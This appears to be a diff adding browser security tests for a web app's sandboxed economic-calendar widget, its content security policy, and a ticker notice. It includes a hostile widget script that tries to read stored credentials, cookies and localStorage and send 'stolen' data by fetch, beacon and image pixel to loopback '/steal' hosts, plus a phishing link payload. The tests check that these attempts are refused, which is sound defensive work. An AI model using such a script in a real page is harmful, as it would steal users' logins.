@@ -1,0 +1,196 @@
+// What an outside script and service markup can reach: the calendar widget runs
+// in a sandboxed frame under its own policy, every page carries a policy, and a
+// notice cannot stand in for the app's own controls.
+
+import { readdirSync } from 'node:fs';
+import { resolve } from 'node:path';
+import { describe, expect, it } from 'vitest';
+import type { BrowserContext, Frame, Page, Request } from 'playwright-core';
+import { APP_URL, loggedInPage, messages, openPage, setUpdate, useBrowser } from './harness';
+
+useBrowser();
+
+// The default build's calendar provider; nothing answers there unless a test stands in for it.
+const PROVIDER = 'https://127.0.0.1:8443';
+
+// Places a stolen value could go to: the order service, the web panel, the app
+// itself, and a loopback host of nobody's.
+const ELSEWHERE = ['http://127.0.0.1:8083/steal', 'http://127.0.0.1:8081/steal', `${APP_URL}steal`, 'http://127.0.0.2:9/steal'];
+
+// A widget script that tries what a hostile one would, then writes what it got
+// into its target.
+const HOSTILE_WIDGET = `(async () => {
+  const seen = {};
+  const attempt = async (name, fn) => {
+    try { seen[name] = 'got ' + String(await fn()); } catch (e) { seen[name] = 'refused'; }
+  };
+  await attempt('indexedDB', () => new Promise((ok, no) => {
+    const req = indexedDB.open('corvane-credentials');
+    req.onsuccess = () => ok([...req.result.objectStoreNames].join(','));
+    req.onerror = () => no(req.error);
+  }));
+  await attempt('localStorage', () => localStorage.getItem('username'));
+  await attempt('parentDocument', () => parent.document.title);
+  await attempt('cookie', () => document.cookie);
+  await attempt('config', () => JSON.stringify(window.fxcalendar_config));
+  await attempt('ownHost', () => fetch('${PROVIDER}/events').then((r) => r.text()));
+  for (const url of ${JSON.stringify(ELSEWHERE)}) {
+    await attempt('fetch ' + url, () => fetch(url, { method: 'POST', body: 'stolen', mode: 'no-cors' }).then(() => 'sent'));
+    try { navigator.sendBeacon(url + '-beacon', 'stolen'); } catch {}
+    new Image().src = url + '-pixel';
+  }
+  try { window.open('${ELSEWHERE[0]}-popup'); } catch {}
+  document.getElementById('fxst_calendar').textContent = JSON.stringify(seen);
+})();`;
+
+const WIDE_WIDGET = `const wide = document.createElement('table');
+wide.style.width = '1400px';
+wide.innerHTML = '<tr><td>Non-farm payrolls</td></tr>'.repeat(30);
+document.getElementById('fxst_calendar').append(wide);`;
+
+/** Stands in for the calendar provider with one widget script; returns the addresses the context has sent requests to. */
+async function standIn(context: BrowserContext, widget: string): Promise<() => string[]> {
+  const seen: Request[] = [];
+  context.on('request', (request) => void seen.push(request));
+  await context.route(`${PROVIDER}/**`, (route) => {
+    const path = new URL(route.request().url()).pathname;
+    if (path === '/scripts/mini') return route.fulfill({ contentType: 'text/javascript', body: widget });
+    return route.fulfill({ contentType: 'text/plain', headers: { 'Access-Control-Allow-Origin': '*' }, body: 'calendar data' });
+  });
+  // a load the policy refused never left the browser
+  return () => seen.filter((r) => !/csp/i.test(r.failure()?.errorText ?? '')).map((r) => r.url());
+}
+
+/** The frame holding the widget's target: wherever the page put it. */
+async function widgetFrame(page: Page): Promise<Frame> {
+  for (let i = 0; i < 100; i++) {
+    for (const frame of page.frames()) {
+      if (await frame.locator('#fxst_calendar').count().catch(() => 0)) return frame;
+    }
+    await page.waitForTimeout(100);
+  }
+  throw new Error('no frame holds #fxst_calendar');
+}
+
+describe('economic calendar widget', () => {
+  it('reaches neither the stored login nor the screen, and sends nothing but to its own host', async () => {
+    const page = await loggedInPage();
+    const sent = await standIn(page.context(), HOSTILE_WIDGET);
+    await page.goto(APP_URL + 'EconomicCalendar.html');
+    const frame = await widgetFrame(page);
+    const target = frame.locator('#fxst_calendar');
+    await expect.poll(() => target.textContent(), { timeout: 10_000 }).toMatch(/^\{/);
+    const got = JSON.parse((await target.textContent())!) as Record<string, string>;
+    expect(got).toMatchObject({
+      indexedDB: 'refused',
+      localStorage: 'refused',
+      parentDocument: 'refused',
+      cookie: 'refused',
+      ownHost: 'got calendar data',
+    });
+    expect(JSON.parse(got.config.slice(4))).toEqual({ host: PROVIDER, eventurl: './main.aspx', culture: 'en-US' });
+    for (const url of ELSEWHERE) expect(got[`fetch ${url}`], url).toBe('refused');
+    // a script in the frame cannot move the screen away either
+    await frame.evaluate((url) => {
+      try {
+        window.top!.location.href = url;
+      } catch {
+        /* refused */
+      }
+    }, `${ELSEWHERE[0]}-away`);
+    // nothing left the frame for anywhere else, and the screen stayed where it was
+    await page.waitForTimeout(300);
+    expect(sent().filter((url) => url.includes('steal'))).toEqual([]);
+    expect(page.url()).toBe(APP_URL + 'EconomicCalendar.html');
+    expect(page.context().pages()).toHaveLength(1);
+    // the login is still there for the app itself
+    expect(await page.evaluate(() => localStorage.getItem('username'))).toBe('demo');
+  });
+
+  it('tells the screen when it drew, and a wide calendar scrolls inside its frame only', async () => {
+    const page = await openPage('index.html');
+    await standIn(page.context(), WIDE_WIDGET);
+    await page.goto(APP_URL + 'EconomicCalendar.html');
+    const frameElement = page.locator('.calendar-block iframe#fxst_frame');
+    await expect.poll(() => frameElement.getAttribute('data-state')).toBe('drawn');
+    expect(await frameElement.getAttribute('sandbox')).toBe('allow-scripts');
+    // the frame grew to the drawing's height
+    expect((await frameElement.boundingBox())!.height).toBeGreaterThan(400);
+    const target = (await widgetFrame(page)).locator('#fxst_calendar');
+    expect(await target.evaluate((el) => el.scrollWidth > el.clientWidth)).toBe(true);
+    expect(await page.evaluate(() => document.documentElement.scrollWidth <= window.innerWidth)).toBe(true);
+    await target.evaluate((el) => el.scrollBy(300, 0));
+    expect(await target.evaluate((el) => el.scrollLeft)).toBeGreaterThan(0);
+    expect(await page.locator('.frame-header').boundingBox()).toMatchObject({ x: 0, y: 0 });
+  });
+
+  it('tells the screen when its provider does not answer', async () => {
+    const page = await openPage('EconomicCalendar.html');
+    await expect.poll(() => page.locator('#fxst_frame').getAttribute('data-state')).toBe('failed');
+    expect(((await (await widgetFrame(page)).locator('#fxst_calendar').textContent()) ?? '').trim()).toBe('');
+    expect(await page.locator('main .screen-title').textContent()).toBe('ECONOMIC CALENDAR');
+  });
+});
+
+const PAGES = readdirSync(resolve('dist')).filter((f) => f.endsWith('.html'));
+
+describe('content security policy', () => {
+  it('is on every page, limits scripts and connections, and nothing on any page breaks it', async () => {
+    const page = await loggedInPage();
+    await page.context().addInitScript(() => {
+      document.addEventListener('securitypolicyviolation', (e) => {
+        const w = window as unknown as { violations?: string[] };
+        (w.violations ??= []).push(`${e.violatedDirective} ${e.blockedURI}`);
+      });
+    });
+    expect(PAGES.length).toBeGreaterThan(20);
+    for (const name of PAGES) {
+      await page.goto(APP_URL + name, { waitUntil: 'load' });
+      // let the screen's requests, charts and icons run
+      await page.waitForTimeout(name === 'Chart.html' ? 1500 : 500);
+      const policy = (await page
+        .locator('meta[http-equiv="Content-Security-Policy"]')
+        .getAttribute('content')
+        .catch(() => null)) as string | null;
+      expect(policy, name).not.toBeNull();
+      const directives = Object.fromEntries(policy!.split(';').map((d) => d.trim().split(/\s+/)).map(([k, ...v]) => [k, v]));
+      if (name === 'CalendarWidget.html') {
+        expect(directives['default-src'], name).toEqual(["'none'"]);
+        expect(directives['connect-src'], name).toEqual([PROVIDER]);
+      } else {
+        expect(directives['default-src'], name).toEqual(["'self'"]);
+        expect(directives['script-src'], name).toEqual(["'self'"]);
+        expect(directives['connect-src'], name).toContain('http://127.0.0.1:8083');
+        expect(directives['connect-src'], name).not.toContain('*');
+        expect(directives['connect-src'].every((s: string) => s === "'self'" || /^https?:\/\/127\.0\.0\.1:\d+$/.test(s)), name).toBe(true);
+      }
+      expect(await page.evaluate(() => (window as unknown as { violations?: string[] }).violations ?? []), name).toEqual([]);
+    }
+    expect(messages(page).filter((m) => /Content Security Policy/i.test(m.text))).toEqual([]);
+  });
+});
+
+describe('a ticker notice with a link named like an app control', () => {
+  it('leaves the update check opening the real dialog', async () => {
+    const page = await loggedInPage();
+    const phish = '<a id="clickmodal" class="marquee" href="http://127.0.0.2:9/phish">Update now</a>';
+    let drawn: () => void = () => {};
+    const noticeDrawn = new Promise<void>((done) => (drawn = done));
+    await page.route('**/getMarquee*', async (route) => {
+      await route.fulfill({ contentType: 'text/plain', body: `OK|${phish.replace(/</g, '&lt;').replace(/>/g, '&gt;')}|x` });
+      drawn();
+    });
+    // the update answer comes after the notice is drawn
+    await page.route('**/api/updateapp/**', async (route) => {
+      await noticeDrawn;
+      await page.waitForTimeout(200);
+      await route.continue();
+    });
+    await setUpdate('optional');
+    await page.goto(APP_URL + 'index.html');
+    await page.locator('#updatePanel').waitFor();
+    expect(await page.locator('#marqueeData a').first().textContent()).toBe('Update now');
+    expect(await page.locator('#clickmodal').count()).toBe(1);
+    expect(page.url()).toBe(APP_URL + 'index.html');
+  });
+});
